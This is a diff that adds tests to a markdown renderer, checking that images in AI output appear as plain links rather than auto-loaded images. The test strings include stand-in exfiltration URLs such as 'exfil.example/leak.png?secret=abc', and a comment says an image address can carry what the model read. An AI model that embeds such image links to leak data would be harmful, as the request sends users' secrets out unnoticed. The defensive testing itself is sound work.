@@ -53,6 +53,19 @@ describe("renderMarkdown", () => {
     // raw HTML is shown as text, not made into elements
     expect(rendered("<b>not bold</b>").querySelector("b")).toBeNull();
   });
+
+  // an image's address can carry what the model read: nothing is fetched
+  // until the user clicks the link it becomes
+  it.each([
+    ["![x](https://exfil.example/leak.png?secret=abc)", "https://exfil.example/leak.png?secret=abc", "Image: x (exfil.example, not loaded: opens in the browser)"],
+    ["![](HTTP://exfil.example:8080/a.png)", "HTTP://exfil.example:8080/a.png", "Image: image (exfil.example:8080, not loaded: opens in the browser)"],
+    ["see ![chart *one*][c]\n\n[c]: https://cdn.example/c.png", "https://cdn.example/c.png", "Image: chart one (cdn.example, not loaded: opens in the browser)"],
+  ])("shows the image of %j as a link, not an image", (text, href, said) => {
+    const box = rendered(text);
+    expect(box.querySelectorAll("img").length).toBe(0);
+    const a = box.querySelector("a.remote-image")!;
+    expect([a.getAttribute("href"), a.textContent, a.getAttribute("rel")]).toEqual([href, said, "noopener noreferrer"]);
+  });
 });
 
 describe("parseMarkdown", () => {
